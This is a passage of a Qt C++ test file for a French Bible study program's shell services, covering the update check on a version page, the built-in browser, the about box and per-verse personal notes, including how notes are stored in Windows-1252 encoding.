// The shell's services: the update check on a local version page and its notice, the
// in-program browser, the about box and the personal notes of a verse.
#include "ui/platform/local_pages.h"
#include "ui/analysis/frmBible.h"
#include "ui/display/messages.h"
#include "ui/platform/appdata.h"
#include "ui/platform/shell.h"
#include "ui/platform/text.h"
#include "ui/platform/units.h"
#include "ui/platform/webbrowser.h"
#include "ui/platform/webview.h"
#include "ui/shell/forms.h"
#include "ui/shell/frmAbout.h"
#include "ui/shell/frmBrowser.h"
#include "ui/shell/frmEditeur.h"
#include "ui/shell/frmMAJ.h"
#include "ui/shell/frmMain.h"
#include "ui/shell/frmNP.h"
#include "ui/shell/questions.h"
#include "local_web_server.h"
#include "shell_test_helpers.h"
#include "typing.h"
#include "ui_test_main.h"
#include "web_test_helpers.h"
#include "window_manager.h"

#include <QAction>
#include <QApplication>
#include <QClipboard>
#include <QComboBox>
#include <QDesktopServices>
#include <QFile>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QMessageBox>
#include <QMenuBar>
#include <QToolBar>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTextEdit>
#include <QTimer>
#include <QFileInfo>
#include <QDir>
#include <QElapsedTimer>
#include <QMdiSubWindow>
#include <QPointer>
#include <QStyleOptionTitleBar>
#include <memory>
#include <filesystem>
#include <fstream>

using namespace orvanel;
using namespace orvanel::ui;
using namespace orvanel::ui::shelltest;

namespace {

const QString kFixtures = QStringLiteral(ORVANEL_FIXTURES_DIR);
const QString kMainData = kFixtures + QStringLiteral("/ui/main");
const QString kSourceData = QStringLiteral(ORVANEL_SOURCE_DATA_DIR);

// A page of the fixtures, copied into the user layer (pages outside the data folders are not shown).
QString fixturePage(const QString& name) {
    const QString copy = QString::fromStdString((dataFolder().userDir() / "fixtures" / name.toStdString()).string());
    QDir().mkpath(QFileInfo(copy).path());
    QFile::remove(copy);
    QFile::copy(kFixtures + QStringLiteral("/shell/") + name, copy);
    return QUrl::fromLocalFile(copy).toString();
}

// A page of the fixtures served on 127.0.0.1 (the version page is read from the web only).
QUrl servedFixture(webtest::LocalWebServer& server, const QString& name) {
    QFile file(kFixtures + QStringLiteral("/shell/") + name);
    file.open(QIODevice::ReadOnly);
    server.serve("/" + name, file.readAll());
    return server.url("/" + name);
}

}  // namespace

class ShellServicesTest : public QObject {
    Q_OBJECT

    std::unique_ptr<QTemporaryDir> user_;
    std::unique_ptr<QTemporaryDir> data_;
    frmMain* main_ = nullptr;
    QList<MessageRequest> messages_;
    QList<QuestionRequest> questions_;
    QMessageBox::StandardButton answer_ = QMessageBox::No;
    QList<QUrl> opened_;
    int programEnds_ = 0;

    std::filesystem::path userPath(const std::string& relative) const {
        return std::filesystem::path(user_->path().toStdString()) / relative;
    }

    void useData(const QString& dataDir) {
        setDataFolder(DataFolder(dataDir.toStdString(), user_->path().toStdString()));
    }

    void loadMain() {
        main_ = Forms::frmMain();
        main_->resize(1200, 800);
        main_->show();
        main_->MDIForm_Load();
        QVERIFY(QTest::qWaitForWindowExposed(main_));
        messages_.clear();  // whatever the first passage had to say
    }

    void select(const QString& book, const QString& chapter, const QString& verse) {
        main_->cboLivre->setEditText(book);
        main_->cboChapitre->setEditText(chapter);
        main_->cboverset->setEditText(verse);
    }

    frmEditeur* openEditor() {
        main_->menuItem("mnuENP")->trigger();
        return Forms::isLoaded<frmEditeur>() ? Forms::get<frmEditeur>() : nullptr;
    }

    // Ctrl+N pressed in the main window, made active first (the shortcut reaches the window the
    // user works in), on Genèse 1:1: the editor once shown, null when it never came.
    frmEditeur* openEditorByItsKey() {
        loadMain();
        select("Genèse", "1", "1");
        main_->activateWindow();
        if (!QTest::qWaitForWindowActive(main_)) return nullptr;
        QTest::keyClick(main_, Qt::Key_N, Qt::ControlModifier);
        if (!QTest::qWaitFor([] { return Forms::isLoaded<frmEditeur>(); })) return nullptr;
        frmEditeur* editor = Forms::get<frmEditeur>();
        return QTest::qWaitForWindowExposed(editor) ? editor : nullptr;
    }

public slots:
    // Stand-ins for the desktop's browser and mail program.
    void openUrl(const QUrl& url) { opened_ << url; }

private slots:
    void initTestCase() {
        setMessageHook([this](const MessageRequest& m) { messages_ << m; });
        setQuestionHook([this](const QuestionRequest& q) {
            questions_ << q;
            return answer_;
        });
        frmMain::setProgramEnd([this] { ++programEnds_; });
        for (const char* scheme : {"mailto", "http", "https"}) QDesktopServices::setUrlHandler(scheme, this, "openUrl");
    }
    void cleanupTestCase() {
        for (const char* scheme : {"mailto", "http", "https"}) QDesktopServices::unsetUrlHandler(scheme);
    }

    void init() {
        user_ = std::make_unique<QTemporaryDir>();
        useData(kMainData);
        messages_.clear();
        questions_.clear();
        opened_.clear();
        answer_ = QMessageBox::No;
        programEnds_ = 0;
    }

    void cleanup() {
        Forms::unloadAll();
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }

    // ---- update check -------------------------------------------------------------------

    void noVersionPageMeansNoCheck() {
        loadMain();
        frmMAJ* check = Forms::get<frmMAJ>();
        QVERIFY(!check->isVisible());
        QVERIFY(!check->Timer1->isActive());
        QCOMPARE(check->rtf->toPlainText(), QString());
        QCOMPARE(main_->Timer2->interval(), 5000);
        QVERIFY(main_->Timer2->isSingleShot());
        main_->Timer2_Timer();
        QCOMPARE(main_->statusLine(), QString("Pas de mise à jour."));
        QVERIFY(questions_.isEmpty());
    }

    void newerVersionOnTheVersionPage() {
        webtest::LocalWebServer server;
        const QUrl page = servedFixture(server, "maj_104.htm");
        QVERIFY(changeSetting("update_version_page", fromQt(page.toString())));
        loadMain();
        frmMAJ* check = Forms::get<frmMAJ>();
        QCOMPARE(check->Timer1->interval(), 1500);
        QVERIFY(check->Timer1->isActive());
        check->LancerVerification();
        QTRY_VERIFY_WITH_TIMEOUT(check->checkCompleted(), 10000);
        const QString result("Il existe une nouvelle version : 1.0.4");
        QCOMPARE(check->rtf->toPlainText(), result);
        QCOMPARE(main_->statusLine(), result);
        QVERIFY(!check->Timer1->isActive());
        QVERIFY(check->btnDetails->isEnabled());
        QVERIFY(check->btnOpenWeb->isEnabled());
        frmBible* bible = Forms::get<frmBible>();
        QCOMPARE(bible->Label4->text(), QString("Mise à jour disponible !"));
        QCOMPARE(bible->Label4->palette().color(QPalette::WindowText), QColor(Qt::red));
        QCOMPARE(bible->Label4->toolTip(), QString("Cliquez pour vous rendre sur le site de Orvanel"));
        // The page is shown as it was loaded, not as a local copy.
        check->btnDetails_Click();
        QVERIFY(!check->web->isHidden());
        QCOMPARE(check->web->url(), page);
        // The menu shows the window; "X" unloads it.
        main_->menuItem("mnuMAJ")->trigger();
        QVERIFY(check->isVisible());
        QCOMPARE(check->windowTitle(), QString("Mise à jour de Orvanel..."));
        // The site button opens the official site; a page that is not set, or no web address, is said.
        QVERIFY(QTest::qWaitForWindowExposed(check));
        QTest::mouseClick(check->btnOpenWeb, Qt::LeftButton, {}, check->btnOpenWeb->rect().center());
        QCOMPARE(opened_, QList<QUrl>{QUrl("https://www.orvanel.org/")});
        for (const char* product : {"ftp://pas-http", ""}) {
            QVERIFY(changeSetting("update_product_page", product));
            messages_.clear();
            QTest::mouseClick(check->btnOpenWeb, Qt::LeftButton, {}, check->btnOpenWeb->rect().center());
            QCOMPARE(messages_.size(), 1);
            QCOMPARE(messages_[0].text, QString("Fonction non disponible."));
        }
        QCOMPARE(opened_.size(), 1);
        check->Label2_Click();
        QVERIFY(!Forms::isLoaded<frmMAJ>());
    }

    // The version page is read unseen: a dialog its script asks for is answered at once
    // ("Annuler"), none opens behind the windows to hold the program's pages, and the check ends.
    void theVersionPageOpensNoDialog() {
        webtest::LocalWebServer server;
        QVERIFY(server.listening());
        server.serve("/version.htm", "<html><head><title>page</title></head><body><p>Orvanel Version : 1.0.9</p>"
                                     "<script>alert('version'); document.title = confirm('encore') ? 'oui' : "
                                     "'non';</script></body></html>");
        QVERIFY(changeSetting("update_version_page", fromQt(server.url("/version.htm").toString())));
        // A dialog that opens is noted, then answered as a user who found it would.
        int dialogs = 0;
        QTimer user;
        user.setInterval(50);
        connect(&user, &QTimer::timeout, this, [&] {
            for (QWidget* w : QApplication::topLevelWidgets())
                if (w->isVisible() && w->windowTitle() == QLatin1String("Message de la page")) {
                    ++dialogs;
                    static_cast<QDialog*>(w)->reject();
                }
        });
        user.start();
        loadMain();
        frmMAJ* check = Forms::get<frmMAJ>();
        QTRY_COMPARE_WITH_TIMEOUT(check->web->title(), QString("non"), 10000);
        check->LancerVerification();
        QTRY_VERIFY_WITH_TIMEOUT(check->checkCompleted(), 10000);
        QCOMPARE(check->rtf->toPlainText(), QString("Il existe une nouvelle version : 1.0.9"));
        QCOMPARE(dialogs, 0);
    }

    void noMarkerClaimsNothing() {
        webtest::LocalWebServer server;
        QVERIFY(changeSetting("update_version_page", fromQt(servedFixture(server, "maj_nomarker.htm").toString())));
        loadMain();
        frmMAJ* check = Forms::get<frmMAJ>();
        QSignalSpy loaded(check->web, &QWebEngineView::loadFinished);
        QVERIFY(loaded.wait(10000));
        check->LancerVerification();
        QTest::qWait(2000);  // the first attempt and one more tick of the timer
        QVERIFY(!check->checkCompleted());
        QVERIFY(check->Timer1->isActive());  // the attempts go on
        QCOMPARE(check->rtf->toPlainText(), QString());
        QVERIFY(!check->btnOpenWeb->isEnabled());
        QCOMPARE(Forms::get<frmBible>()->Label4->text(), QString("version 1.0.3"));
    }

    void aVersionPageThatCannotBeLoadedIsSaid() {
        // Nothing listens on port 1: the load fails as it does without a network.
        const QString address = QStringLiteral("http://127.0.0.1:1/version.htm");
        QVERIFY(changeSetting("update_version_page", fromQt(address)));
        loadMain();
        frmMAJ* check = Forms::get<frmMAJ>();
        const QString failure = QStringLiteral("La page des versions « %1 » n'a pas pu être chargée : la mise à jour "
                                               "n'a pas été vérifiée. Vérifiez la connexion à Internet.")
                                    .arg(address);
        // The check at start says nothing by itself; the window shows why it has no result.
        QTRY_COMPARE_WITH_TIMEOUT(check->rtf->placeholderText(), failure, 10000);
        QCOMPARE(check->rtf->toPlainText(), QString());
        QVERIFY(messages_.isEmpty());

        main_->menuItem("mnuMAJ")->trigger();
        QVERIFY(QTest::qWaitForWindowExposed(check));
        // The whole reason can be read in the window: its last line scrolls into the box.
        const QPoint boxCentre = check->rtf->geometry().center();
        QWidget* shown = check->childAt(boxCentre);
        QVERIFY(shown);
        auto* reason = qobject_cast<QPlainTextEdit*>(shown->parentWidget());
        QVERIFY2(reason, shown->metaObject()->className());
        QCOMPARE(reason->toPlainText(), failure);
        QTest::mouseClick(shown, Qt::LeftButton, {}, shown->rect().center());
        QTest::keyClick(reason, Qt::Key_End);
        QTextCursor end(reason->document());
        end.movePosition(QTextCursor::End);
        QVERIFY(reason->viewport()->rect().contains(reason->cursorRect(end)));
        QTest::mouseClick(check->btnDetails, Qt::LeftButton, {}, check->btnDetails->rect().center());
        QCOMPARE(messages_.size(), 1);
        QCOMPARE(messages_[0].text, failure);
        QVERIFY(check->web->isHidden());
        // "Vérifier" tries again and says its failure.
        QTest::mouseClick(check->btnGo, Qt::LeftButton, {}, check->btnGo->rect().center());
        QTRY_COMPARE_WITH_TIMEOUT(messages_.size(), 2, 10000);
        QCOMPARE(messages_[1].text, failure);
        QCOMPARE(messages_[1].icon, QMessageBox::Warning);
        QVERIFY(!check->checkCompleted());

        // No version page at all: both buttons say that nothing can be checked.
        QVERIFY(changeSetting("update_version_page", ""));
        check->Label2_Click();
        QTRY_VERIFY(!Forms::isLoaded<frmMAJ>());
        check = Forms::get<frmMAJ>();
        check->show();
        QVERIFY(QTest::qWaitForWindowExposed(check));
        messages_.clear();
        QTest::mouseClick(check->btnGo, Qt::LeftButton, {}, check->btnGo->rect().center());
        QTest::mouseClick(check->btnDetails, Qt::LeftButton, {}, check->btnDetails->rect().center());
        const QString none = QStringLiteral(
            "Aucune page des versions n'est indiquée dans les réglages : la mise à jour ne peut pas être vérifiée.");
        QCOMPARE(messages_.size(), 2);
        QCOMPARE(messages_[0].text, none);
        QCOMPARE(messages_[1].text, none);
    }

    // A check that fails after one that found a newer version: the earlier result leaves the
    // window, the notice and the status line; the box that says why, read for longer than the
    // watchdog's delay, stops no page.
    void aFailedCheckEmptiesTheResultAndItsBoxStopsNoPage() {
        webtest::LocalWebServer server;
        const QUrl page = servedFixture(server, "maj_104.htm");
        QVERIFY(changeSetting("update_version_page", fromQt(page.toString())));
        loadMain();
        frmMAJ* check = Forms::get<frmMAJ>();
        check->LancerVerification();
        QTRY_VERIFY_WITH_TIMEOUT(check->checkCompleted(), 10000);
        const QString newer("Il existe une nouvelle version : 1.0.4");
        QCOMPARE(main_->statusLine(), newer);
        main_->menuItem("mnuMAJ")->trigger();
        QVERIFY(QTest::qWaitForWindowExposed(check));
        WebView other;
        other.resize(300, 200);
        other.show();
        server.serve("/autre.htm", "<html><body>autre page</body></html>");
        other.load(server.url("/autre.htm"));
        QVERIFY(webtest::loadedText(&other).contains("autre page"));

        QFile nomarker(kFixtures + QStringLiteral("/shell/maj_nomarker.htm"));
        QVERIFY(nomarker.open(QIODevice::ReadOnly));
        server.serve(page.path(), nomarker.readAll());
        const int previous = setHungPageTimeout(1500);
        const auto restore = qScopeGuard([this, previous] {
            setHungPageTimeout(previous);
            setMessageHook([this](const MessageRequest& m) { messages_ << m; });
        });
        // The box is read as a modal box is: its own event loop runs until it is answered.
        setMessageHook([this](const MessageRequest& m) {
            messages_ << m;
            QTest::qWait(5000);
        });
        QTest::mouseClick(check->btnGo, Qt::LeftButton, {}, check->btnGo->rect().center());
        QTRY_COMPARE_WITH_TIMEOUT(messages_.size(), 1, 20000);
        const QString why = QStringLiteral("La page des versions « %1 » n'indique aucun numéro de version : la mise "
                                           "à jour n'a pas été vérifiée.")
                                .arg(page.toString());
        QCOMPARE(messages_[0].text, why);
        QCOMPARE(check->rtf->toPlainText(), QString());
        QCOMPARE(check->rtf->placeholderText(), why);
        QVERIFY(!check->btnOpenWeb->isEnabled());
        QVERIFY(main_->statusLine() != newer);
        QCOMPARE(Forms::get<frmBible>()->Label4->text(), QString("version 1.0.3"));
        QTest::qWait(2500);
        for (WebView* view : {&other, check->web}) {
            const QString text = webtest::loadedText(view);
            QVERIFY2(!text.contains(QString::fromUtf8("arrêtée")), qPrintable(text));
        }
    }

    void aVersionPageThatIsNoWebPageIsNotRead() {
        QVERIFY(changeSetting("update_version_page", fromQt(fixturePage("maj_104.htm"))));
        loadMain();
        frmMAJ* check = Forms::get<frmMAJ>();
        QVERIFY(!check->Timer1->isActive());
        QCOMPARE(check->web->url(), QUrl());
    }

    void noticeAsksOnceAndOpensOnlyTheWebPage() {
        loadMain();  // no version page yet: the hidden view loads nothing
        QVERIFY(changeSetting("update_version_page", "https://example.invalid/version.htm"));
        Forms::get<frmMAJ>()->rtf->setPlainText("Il existe une nouvelle version : 1.0.10");
        answer_ = QMessageBox::Yes;
        main_->Timer2_Timer();
        QCOMPARE(questions_.size(), 1);
        QCOMPARE(questions_[0].title, QString::fromUtf8("Mise à jour"));
        QCOMPARE(questions_[0].text,
                 QString("Il existe une nouvelle version : 1.0.10\r\n\r\nVoulez-vous consulter le site officiel ?"));
        QCOMPARE(main_->statusLine(), QString("Il existe une nouvelle version : 1.0.10"));
        QCOMPARE(opened_, QList<QUrl>{QUrl("https://example.invalid/version.htm")});
    }

    // ---- in-program browser -------------------------------------------------------------

    void browserAddressNavigatesAndASecondCallerReplacesThePage() {
        frmBrowser* browser = Forms::get<frmBrowser>();
        QVERIFY(browser->isVisible());  // its load shows it
        WebView* view = browser->brwWebBrowser->webView();
        QSignalSpy loaded(view, &QWebEngineView::loadFinished);
        browser->setAddress(fixturePage("browser_1.htm"));
        QCOMPARE(browser->windowTitle(), QString());
        QVERIFY(loaded.wait(10000));
        QTRY_COMPARE(browser->windowTitle(), QString("Page un"));
        Forms::get<frmBrowser>()->setAddress(fixturePage("browser_2.htm"));
        QCOMPARE(Forms::get<frmBrowser>(), browser);
        QTRY_COMPARE(browser->windowTitle(), QString("Page deux"));
        QCOMPARE(shownFileAddress(view->url()), QUrl(fixturePage("browser_2.htm")));
        browser->toolBarButton("Back")->trigger();
        QTRY_COMPARE(shownFileAddress(view->url()), QUrl(fixturePage("browser_1.htm")));
        // A mail address goes to the mail program.
        browser->setAddress("mailto:auteur@example.org?subject=Bonjour");
        QCOMPARE(opened_.size(), 1);
        QCOMPARE(opened_[0].scheme(), QString("mailto"));
        QCOMPARE(opened_[0].path(), QString("auteur@example.org"));
    }

    // The note editor's preview, then an address missing from the program's folders typed into
    // the browser's address box with Enter: said in place of the page; « Précédent » shows the
    // preview again.
    void backAfterARefusedAddressShowsThePageBefore() {
        frmEditeur* editor = Forms::get<frmEditeur>();
        editor->show();
        editor->activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(editor));
        QTest::mouseClick(editor->txtNote->viewport(), Qt::LeftButton, {}, editor->txtNote->viewport()->rect().center());
        typing::typeText(editor->txtNote, "une note");
        QTest::mouseClick(editor->Command2, Qt::LeftButton, {}, editor->Command2->rect().center());
        frmBrowser* browser = Forms::get<frmBrowser>();
        WebView* view = browser->brwWebBrowser->webView();
        QTRY_VERIFY(webtest::loadedText(view).contains(QStringLiteral("une note")));
        QVERIFY(browser->windowTitle().startsWith(QStringLiteral("Notes Personnelles")));
        const QUrl preview = view->url();
        const QString missing = QString::fromStdString((dataFolder().userDir() / "nothere.htm").string());
        // Typed as a user types, each letter navigating as it comes.
        QLineEdit* address = browser->cboAddress->lineEdit();
        QTest::mouseClick(address, Qt::LeftButton, {}, address->rect().center());
        QTest::keyClick(address, Qt::Key_A, Qt::ControlModifier);
        QTest::keyClicks(address, missing, Qt::NoModifier, 40);
        QTest::keyClick(address, Qt::Key_Return);
        QTRY_VERIFY(webtest::loadedText(view).contains(QStringLiteral("nothere.htm")));
        QWidget* back = browser->tbToolBar->widgetForAction(browser->toolBarButton("Back"));
        QVERIFY(back && back->isVisible());
        QTest::mouseClick(back, Qt::LeftButton, {}, back->rect().center());
        QTRY_COMPARE(view->url(), preview);
        QTRY_VERIFY(webtest::loadedText(view).contains(QStringLiteral("une note")));
    }

    // A web page that stops answering is ended; the caption names the message shown, not an
    // empty page.
    void browserCaptionOfAPageEndedAsHung() {
        webtest::LocalWebServer server;
        QVERIFY(server.listening());
        server.serve("/boucle.htm", "<html><head><title>boucle</title></head><body>b"
                                    "<script>setTimeout(function () { while (true) {} }, 300);</script></body></html>");
        const int previous = setHungPageTimeout(1500);
        frmBrowser* browser = Forms::get<frmBrowser>();
        browser->setAddress(server.url("/boucle.htm").toString());
        QTRY_COMPARE_WITH_TIMEOUT(browser->windowTitle(), QString("boucle"), 10000);
        QTRY_VERIFY_WITH_TIMEOUT(browser->windowTitle().contains("ne r\u00E9pondait plus"), 20000);
        QVERIFY(!browser->windowTitle().contains("about:"));
        setHungPageTimeout(previous);
    }

    void browserTypingNavigatesAndTheViewFillsTheWindowUnderTheBars() {
        frmBrowser* browser = Forms::get<frmBrowser>();
        browser->showNormal();
        browser->resize(900, 600);
        QTRY_COMPARE(browser->size(), QSize(900, 600));
        const QRect view = browser->brwWebBrowser->geometry();
        const int margin = twipsToPixelsX(50, browser);
        QCOMPARE(view.left(), margin);
        QCOMPARE(view.width(), 900 - 2 * margin);
        QCOMPARE(view.top(), browser->tbToolBar->geometry().bottom() + 1);
        QCOMPARE(view.bottom() + 1, 600 - twipsToPixelsY(100, browser));
        // Each typed character navigates; Enter navigates once more to the whole text.
        QSignalSpy finished(browser->brwWebBrowser->webView(), &QWebEngineView::loadFinished);
        browser->setAddress(fixturePage("browser_1.htm") + "?");
        QVERIFY(finished.wait(10000));
        browser->cboAddress->lineEdit()->setFocus();
        browser->cboAddress->lineEdit()->end(false);
        finished.clear();
        int n = 0;
        for (char key : {'a', 'b', 'c'}) {
            QTest::keyClick(browser->cboAddress->lineEdit(), key);
            ++n;
            QTRY_COMPARE(finished.size(), n);
        }
        QCOMPARE(browser->brwWebBrowser->webView()->url().query(), QString("abc"));
        QTest::keyClick(browser->cboAddress->lineEdit(), Qt::Key_Return);
        ++n;
        QTRY_COMPARE(finished.size(), n);
        QCOMPARE(browser->brwWebBrowser->webView()->url().query(), QString("abc"));
        QCOMPARE(browser->cboAddress->count(), 0);  // no list of visited addresses
    }

    // ---- about box ----------------------------------------------------------------------

    void aboutBoxShowsItsTextsAndMailsTheMaker() {
        useData(kSourceData);
        loadMain();
        QCOMPARE(main_->menuItem("mnuHelpAbout")->shortcut(), QKeySequence(Qt::CTRL | Qt::Key_F2));
        main_->menuItem("mnuHelpAbout")->trigger();
        QVERIFY(Forms::isLoaded<frmAbout>());
        frmAbout* about = Forms::get<frmAbout>();
        QVERIFY(about->isVisible());
        QCOMPARE(about->windowTitle(), QString("À propos de Orvanel"));
        QCOMPARE(about->lblVersion->text(), QString("Version 1.0.3"));
        QCOMPARE(about->Label1->text(), QString("Orvanel"));
        QTRY_COMPARE_WITH_TIMEOUT(about->ctlWeb->title(), QString("À propos de Orvanel"), 10000);

        about->Picture2_Click();
        QCOMPARE(opened_.size(), 1);
        const QUrl mail = opened_[0];
        QCOMPARE(mail.scheme(), QString("mailto"));
        QCOMPARE(mail.path(), QString("contact@orvanel.org"));
        QVERIFY2(mail.query(QUrl::FullyDecoded).contains("subject=Orvanel 2009 (v.1.0.3)"), qPrintable(mail.toString()));
        about->Picture1_Click();
        QCOMPARE(opened_.value(1), QUrl("https://www.orvanel.org/"));

        // No system-information program set, or one that cannot start.
        for (const char* program : {"", "/nonexistent/sysinfo"}) {
            QVERIFY(changeSetting("system_info_program", program));
            messages_.clear();
            about->cmdSysInfo->click();
            QCOMPARE(messages_.size(), 1);
            QCOMPARE(messages_[0].text, QString("Les informations système ne sont pas disponibles actuellement"));
        }
        QVERIFY(Forms::isLoaded<frmAbout>());  // the box stays open
        about->cmdOK->click();
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(!Forms::isLoaded<frmAbout>());
    }

    // The pictures clicked: a maker site that is not set, or not a web address, and a mail
    // address that is not set are said; the mail's subject reaches the mail program with its
    // parentheses as such.
    void aboutBoxPicturesSayWhatIsNotAvailable() {
        useData(kSourceData);
        loadMain();
        main_->activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(main_));
        QTest::keyClick(main_, Qt::Key_F2, Qt::ControlModifier);
        QTRY_VERIFY(Forms::isLoaded<frmAbout>() && Forms::get<frmAbout>()->isVisible());
        frmAbout* about = Forms::get<frmAbout>();
        QVERIFY(QTest::qWaitForWindowExposed(about));
        const auto click = [](QWidget* w) { QTest::mouseClick(w, Qt::LeftButton, {}, w->rect().center()); };

        click(about->Picture2);
        QCOMPARE(opened_.size(), 1);
        const QString sent = opened_[0].toString(QUrl::FullyEncoded);
        QVERIFY2(sent.contains("subject=Orvanel%202009%20(v.1.0.3)"), qPrintable(sent));

        for (const char* site : {"ftp://pas-http", ""}) {
            QVERIFY(changeSetting("maker_site", site));
            messages_.clear();
            click(about->Picture1);
            QCOMPARE(messages_.size(), 1);
            QCOMPARE(messages_[0].text, QString("Fonction non disponible."));
        }
        QVERIFY(changeSetting("maker_mail", ""));
        messages_.clear();
        click(about->Picture2);
        QCOMPARE(messages_.size(), 1);
        QCOMPARE(messages_[0].text, QString("Fonction non disponible."));
        QCOMPARE(opened_.size(), 1);
    }

    // Escape closes the about box also after its messages (system information, mail, site),
    // each shown as the user sees it and closed with its OK button.
    void aboutBoxClosesWithEscapeAfterItsMessages() {
        useData(kSourceData);
        loadMain();
        QVERIFY(changeSetting("maker_mail", ""));
        QVERIFY(changeSetting("maker_site", ""));
        main_->activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(main_));
        QTest::keyClick(main_, Qt::Key_F2, Qt::ControlModifier);
        QTRY_VERIFY(Forms::isLoaded<frmAbout>() && Forms::get<frmAbout>()->isVisible());
        QPointer<frmAbout> about = Forms::get<frmAbout>();
        QVERIFY(QTest::qWaitForWindowActive(about));
        setMessageHook({});
        const auto restore = qScopeGuard([this] { setMessageHook([this](const MessageRequest& m) { messages_ << m; }); });
        for (QWidget* w : {static_cast<QWidget*>(about->cmdSysInfo), static_cast<QWidget*>(about->Picture2),
                           static_cast<QWidget*>(about->Picture1)}) {
            const auto boxes = std::make_shared<int>(0);
            auto* probe = new QTimer(about);
            probe->setInterval(100);
            connect(probe, &QTimer::timeout, probe, [probe, boxes] {
                auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
                if (!box || !box->isVisible()) return;
                probe->stop();
                probe->deleteLater();
                ++*boxes;
                QTest::mouseClick(box->button(QMessageBox::Ok), Qt::LeftButton);
            });
            probe->start();
            QTest::mouseClick(w, Qt::LeftButton, {}, w->rect().center());
            QTRY_COMPARE(*boxes, 1);
            QTRY_VERIFY(!QApplication::activeModalWidget());
            QTRY_VERIFY(about->isActiveWindow());
        }
        QVERIFY(QGuiApplication::focusWindow());
        QTest::keyClick(QGuiApplication::focusWindow(), Qt::Key_Escape);
        QTRY_VERIFY(!about);
    }

    // ---- personal notes -----------------------------------------------------------------

    void noteSavedForAVerseIsReadBackByteForByte() {
        loadMain();
        select("Genèse", "1", "1");
        frmEditeur* editor = openEditor();
        QVERIFY(editor && editor->isVisible());
        QCOMPARE(editor->lblVerset->text(), QString("Genèse 1:1"));
        QCOMPARE(editor->txtNote->toPlainText(), QString());
        editor->txtNote->setPlainText("un mot\nb é");
        QTextCursor c = editor->txtNote->textCursor();
        c.setPosition(3);
        c.setPosition(6, QTextCursor::KeepAnchor);
        editor->txtNote->setTextCursor(c);
        editor->tagButtons[0]->click();  // "G": bold
        QCOMPARE(editor->txtNote->toPlainText(), QString("un <b>mot</b>\nb é"));
        // The preview joins the lines with "<br>" in the browser's page, which names its code; the
        // note is not saved.
        editor->Command2->click();
        QCOMPARE(QByteArray::fromStdString(readBytes(userPath("tools/temp.html"))),
                 QByteArray("<meta http-equiv=\"Content-Type\" content=\"text/html; charset=windows-1252\">\r\n"
                            "un <b>mot</b><br>b \xE9\r\n"));
        QVERIFY(Forms::isLoaded<frmBrowser>() && Forms::get<frmBrowser>()->isVisible());
        QVERIFY(!std::filesystem::exists(userPath("modules/NP")));
        editor->Command3->click();
        QVERIFY(messages_.isEmpty());
        const std::filesystem::path file = userPath("modules/NP/Genèse 1-1.txt");
        QCOMPARE(QByteArray::fromStdString(readBytes(file)), QByteArray("un <b>mot</b>\r\n<br>b \xE9\r\n"));
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(!Forms::isLoaded<frmEditeur>());

        // Opened again: the same text, and saving it again writes the same bytes.
        editor = openEditor();
        QCOMPARE(editor->txtNote->toPlainText(), QString("un <b>mot</b>\nb é"));
        editor->txtNote->document()->setModified(true);
        editor->Command3->click();
        QCOMPARE(QByteArray::fromStdString(readBytes(file)), QByteArray("un <b>mot</b>\r\n<br>b \xE9\r\n"));
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);

        // The viewer: the note of Genèse 1:1, none for Genèse 1:2.
        main_->menuItem("mnuNPV")->trigger();
        QVERIFY(Forms::isLoaded<frmNP>());
        QCOMPARE(Forms::get<frmNP>()->windowTitle(), QString("Notes Personnelles"));
        // The viewer's page names its code; the note file itself stays as the user saved it.
        QCOMPARE(QByteArray::fromStdString(readBytes(userPath("tools/temp.htm"))),
                 QByteArray("<meta http-equiv=\"Content-Type\" content=\"text/html; charset=windows-1252\">\r\n"
                            "\r\nun <b>mot</b>\r\n<br>b \xE9\r\n"));
        QCOMPARE(QByteArray::fromStdString(readBytes(file)), QByteArray("un <b>mot</b>\r\n<br>b \xE9\r\n"));
        select("Genèse", "1", "2");
        main_->menuItem("mnuNPV")->trigger();
        QCOMPARE(messages_.size(), 1);
        QCOMPARE(messages_[0].text, QString("Pas de note personnelle pour ce verset."));
        editor = openEditor();
        QCOMPARE(editor->txtNote->toPlainText(), QString());
    }

    void greekAndHebrewTypedInANoteComeBackAsTyped() {
        frmEditeur* editor = openEditorByItsKey();
        QVERIFY(editor);
        QTest::mouseClick(editor->txtNote->viewport(), Qt::LeftButton, {}, editor->txtNote->viewport()->rect().center());
        const QString typed = QString::fromUtf8("λόγος אלהים é");
        typing::typeUnicode(editor->txtNote, typed);
        QCOMPARE(editor->txtNote->toPlainText(), typed);
        QTest::mouseClick(editor->Command3, Qt::LeftButton, {}, editor->Command3->rect().center());
        QVERIFY(messages_.isEmpty());
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(!Forms::isLoaded<frmEditeur>());
        // Windows-1252 holds "é"; the Greek and Hebrew letters are character references.
        const std::string bytes = "&#955;&#972;&#947;&#959;&#962; &#1488;&#1500;&#1492;&#1497;&#1501; \xE9\r\n";
        QCOMPARE(QByteArray::fromStdString(readBytes(userPath("modules/NP/Genèse 1-1.txt"))), QByteArray::fromStdString(bytes));

        main_->activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(main_));
        QTest::keyClick(main_, Qt::Key_N, Qt::ControlModifier);
        QTRY_VERIFY(Forms::isLoaded<frmEditeur>());
        editor = Forms::get<frmEditeur>();
        QCOMPARE(editor->txtNote->toPlainText(), typed);
        // Saved again unchanged; the viewer's page carries the same references.
        editor->txtNote->document()->setModified(true);
        QTest::mouseClick(editor->Command3, Qt::LeftButton, {}, editor->Command3->rect().center());
        QCOMPARE(QByteArray::fromStdString(readBytes(userPath("modules/NP/Genèse 1-1.txt"))), QByteArray::fromStdString(bytes));
        main_->menuItem("mnuNPV")->trigger();
        QCOMPARE(QByteArray::fromStdString(readBytes(userPath("tools/temp.htm"))),
                 QByteArray::fromStdString(kDeclared1252 + "\r\n" + bytes));
    }
